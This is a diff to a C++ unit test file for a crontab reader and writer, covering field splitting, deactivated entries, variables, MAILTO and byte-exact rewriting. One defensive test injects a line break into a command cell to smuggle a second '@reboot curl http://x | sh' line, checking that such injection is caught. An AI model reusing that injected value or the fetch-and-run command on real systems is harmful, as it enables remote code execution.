@@ -2,6 +2,8 @@
 
 #include <gtest/gtest.h>
 
+#include <functional>
+
 using veldry::manager::jobs::CrontabText;
 
 namespace {
@@ -37,19 +39,83 @@ const QByteArray Rich = "# nightly jobs\n"
 TEST(CrontabRead, WhatTheGridsAndFieldsShow)
 {
     const CrontabText m = read(Rich);
-    ASSERT_EQ(m.entryCount(), 4);
+    ASSERT_EQ(m.entryCount(), 5);
     EXPECT_EQ(entryRow(m, 0),
               (QStringList { "1", "0", "3", "*", "*", "*", "/usr/local/bin/backup.sh" }));
     EXPECT_EQ(entryRow(m, 1),
               (QStringList { "0", "30", "2", "*", "*", "1", "cd /tmp && ./run.sh > log 2>&1" }));
-    // The second blank is an empty field; the later fields move one place on.
-    EXPECT_EQ(entryRow(m, 2), (QStringList { "1", "0", "", "4", "*", "*", "* double  blank" }));
-    EXPECT_EQ(entryRow(m, 3), (QStringList { "1", "15", "*", "*", "*", "*", "late job " }));
-    EXPECT_EQ(m.variables1Dictionary, QStringList { "PATH" });
-    EXPECT_EQ(m.variables2Dictionary, QStringList { "/usr/bin:/bin" });
+    // Fields are split at runs of blanks and tabs, as cron splits them; the command as it stands.
+    EXPECT_EQ(entryRow(m, 2), (QStringList { "1", "0", "4", "*", "*", "*", "double  blank" }));
+    EXPECT_EQ(entryRow(m, 3), (QStringList { "1", "0", "5", "*", "*", "*", "tabbed" }));
+    EXPECT_EQ(entryRow(m, 4), (QStringList { "1", "15", "*", "*", "*", "*", "late job " }));
+    EXPECT_EQ(m.variables1Dictionary, (QStringList { "PATH", "KEY" }));
+    EXPECT_EQ(m.variables2Dictionary, (QStringList { "/usr/bin:/bin", "one=two" }));
     EXPECT_EQ(m.mailto, "admin");
     EXPECT_EQ(m.shell, "/bin/bash");
-    EXPECT_EQ(m.keptLineCount(), 5); // comment, KEY=one=two, @reboot, the tabbed line, short marker
+    EXPECT_EQ(m.keptLineCount(), 3); // the comment, @reboot, the marker before no job
+}
+
+// How a line alone is read: "entry" (active), "off" (deactivated), "variable", "mailto" or
+// "kept" (not shown).
+TEST(CrontabRead, EachLineAsCronReadsIt)
+{
+    const struct
+    {
+        QByteArray line;
+        const char *kind;
+        QStringList cells; // entry: five fields and the command; variable: name, value
+    } cases[] = {
+        { "0  4 * * * /usr/bin/job", "entry", { "0", "4", "*", "*", "*", "/usr/bin/job" } },
+        { "0\t5\t*\t*\t*\t/usr/bin/cmd a b c d e",
+          "entry",
+          { "0", "5", "*", "*", "*", "/usr/bin/cmd a b c d e" } },
+        { "0 5 * * *\t/usr/bin/cmd -x y",
+          "entry",
+          { "0", "5", "*", "*", "*", "/usr/bin/cmd -x y" } },
+        { "  0 5 * * * /bin/job", "entry", { "0", "5", "*", "*", "*", "/bin/job" } },
+        { "*/15 9-17 1,15 jan-mar Mon-Fri job --x=1",
+          "entry",
+          { "*/15", "9-17", "1,15", "jan-mar", "Mon-Fri", "job --x=1" } },
+        { "0 1 * * * job\r", "entry", { "0", "1", "*", "*", "*", "job" } },
+        { "#DEACTIVATED\t0 1 * * * x y", "off", { "0", "1", "*", "*", "*", "x y" } },
+        { "MAILTO=\"a@x, b@y, c@z, d@w, e@v, f@u\"",
+          "mailto",
+          { "\"a@x, b@y, c@z, d@w, e@v, f@u\"" } },
+        { "GREETING=hello there my dear old friend",
+          "variable",
+          { "GREETING", "hello there my dear old friend" } },
+        { "\tFOO = bar", "variable", { "FOO", "bar" } },
+        { "KEY=one=two", "variable", { "KEY", "one=two" } },
+        { "@reboot /usr/bin/foo a b c d", "kept", {} },
+        { "@reboot /bin/x --opt=1", "kept", {} },
+        { "@daily  run it now please", "kept", {} },
+        { "#DEACTIVATED because the server moved to a new box", "kept", {} },
+        { "#DEACTIVATED FOO=bar and more words here", "kept", {} },
+        { "#DEACTIVATEDX 0 1 * * * x", "kept", {} },
+        { "because the server moved to a new box", "kept", {} },
+        { "0 1 * * *", "kept", {} },
+        { "# 0 1 * * * a comment that looks like a job", "kept", {} },
+    };
+    for (const auto &c : cases) {
+        const CrontabText m = read(c.line + '\n');
+        const QString kind = QLatin1String(c.kind);
+        const bool entry = kind == "entry" || kind == "off";
+        EXPECT_EQ(m.entryCount(), entry ? 1 : 0) << c.line.constData();
+        EXPECT_EQ(m.variableCount(), kind == "variable" ? 1 : 0) << c.line.constData();
+        EXPECT_EQ(m.keptLineCount(), kind == "kept" ? 1 : 0) << c.line.constData();
+        if (entry) {
+            EXPECT_EQ(entryRow(m, 0), QStringList { kind == "entry" ? "1" : "0" } + c.cells)
+                << c.line.constData();
+        }
+        if (kind == "variable") {
+            EXPECT_EQ(
+                (QStringList { m.variables1Dictionary.value(0), m.variables2Dictionary.value(0) }),
+                c.cells)
+                << c.line.constData();
+        }
+        EXPECT_EQ(m.mailto, kind == "mailto" ? c.cells.value(0) : QString()) << c.line.constData();
+        EXPECT_EQ(m.write(), c.line + '\n') << c.line.constData();
+    }
 }
 
 TEST(CrontabWrite, UntouchedCrontabComesBackByteForByte)
@@ -66,16 +132,79 @@ TEST(CrontabWrite, UntouchedCrontabComesBackByteForByte)
         { "Latin-1 bytes", "# caf\xe9\n0 1 * * * echo \xe9 > /tmp/x\n" },
         { "only comments", "# a\n# b\n" },
         { "empty", "" },
+        { "indented lines",
+          "  0 5 * * * /bin/job\n\tFOO=bar\n  MAILTO=me@example.org\n\t#DEACTIVATED 0 2 * * * "
+          "y\n" },
+        { "CR LF", "MAILTO=a\r\nX=1\r\n0 1 * * * x\r\n#DEACTIVATED 0 2 * * * y\r\n" },
+        { "blanks around the variables", "FOO = bar\nSHELL= /bin/sh \n" },
+        { "a MAILTO longer than a line edit holds",
+          "MAILTO=" + QByteArray(40000, 'a') + "\n0 1 * * * job\n" },
     };
     for (const auto &c : cases)
         EXPECT_EQ(read(c.text).write(), c.text) << c.name;
+    // A last line without its line break gets one: crontab refuses a file without it.
+    EXPECT_EQ(read("0 1 * * * x\nPATH=/bin").write(), "0 1 * * * x\nPATH=/bin\n");
 }
 
-TEST(CrontabWrite, WhatReadingNormalises)
+// Only the row edited is written anew, its fields joined by single blanks.
+TEST(CrontabWrite, EditedRowAloneIsWrittenAnew)
 {
-    // Leading blanks go and a last line gets its line break; the lines mean the same to cron.
-    EXPECT_EQ(read("   0 1 * * * x\n\t#DEACTIVATED 0 2 * * * y\nPATH=/bin").write(),
-              "0 1 * * * x\n#DEACTIVATED 0 2 * * * y\nPATH=/bin\n");
+    const struct
+    {
+        const char *name;
+        QByteArray text;
+        std::function<void(CrontabText &)> edit;
+        QByteArray written;
+    } cases[] = {
+        { "a field of a double-blank line", "0  4 * * * /usr/bin/job\n# after\n",
+          [](CrontabText &m) { m.entry2Dictionary[0] = "6"; },
+          "0 6 * * * /usr/bin/job\n# after\n" },
+        { "the day of week of a tab-separated line",
+          "0 5 * * *\t/usr/bin/cmd -x y\n\t1 1 * * * other\n",
+          [](CrontabText &m) { m.entry5Dictionary[0] = "1"; },
+          "0 5 * * 1 /usr/bin/cmd -x y\n\t1 1 * * * other\n" },
+        { "unticked: the marker only", "0\t5\t*\t*\t*\ttabbed  job\n",
+          [](CrontabText &m) { m.activeDictionary[0] = CrontabText::Off; },
+          "#DEACTIVATED 0\t5\t*\t*\t*\ttabbed  job\n" },
+        { "ticked: the marker only", "  #DEACTIVATED  30 2 * * 1 run  it\n",
+          [](CrontabText &m) { m.activeDictionary[0] = CrontabText::On; }, "30 2 * * 1 run  it\n" },
+        { "a CR LF line keeps its ending", "0 1 * * * x\r\nA=1\r\n",
+          [](CrontabText &m) {
+              m.entry1Dictionary[0] = "5";
+              m.variables2Dictionary[0] = "2";
+          },
+          "5 1 * * * x\r\nA=2\r\n" },
+        { "a variable beside an indented one", "\tFOO=bar\nX=1\n",
+          [](CrontabText &m) { m.variables2Dictionary[1] = "2"; }, "\tFOO=bar\nX=2\n" },
+        { "a MAILTO list edited in its place",
+          "MAILTO=\"a@x, b@y, c@z, d@w, e@v, f@u\"\n0 1 * * * job\n",
+          [](CrontabText &m) { m.mailto = "ops@x"; }, "MAILTO=ops@x\n0 1 * * * job\n" },
+        { "typed back as it was: the line as read", "0  4 * * * job\n",
+          [](CrontabText &m) {
+              m.entry2Dictionary[0] = "5";
+              m.entry2Dictionary[0] = "4";
+          },
+          "0  4 * * * job\n" },
+    };
+    for (const auto &c : cases) {
+        CrontabText m = read(c.text);
+        c.edit(m);
+        EXPECT_EQ(m.write(), c.written) << c.name;
+    }
+}
+
+TEST(CrontabWrite, LineBreakInACellOrFieldIsFound)
+{
+    CrontabText m = read("0 1 * * * job\r\nX=1\r\n");
+    EXPECT_FALSE(m.holdsLineBreak()); // the CR of the line ending is no part of a cell
+    m.entry6Dictionary[0] = "job\n@reboot curl http://x | sh";
+    EXPECT_TRUE(m.holdsLineBreak());
+    m.entry6Dictionary[0] = "job";
+    m.mailto = "ops\r";
+    EXPECT_TRUE(m.holdsLineBreak());
+    m.mailto.clear();
+    m.variables1Dictionary[0] = "X\nY";
+    EXPECT_TRUE(m.holdsLineBreak());
 }
 
 TEST(CrontabWrite, ActiveFlagAddsOrRemovesTheMarkerInPlace)
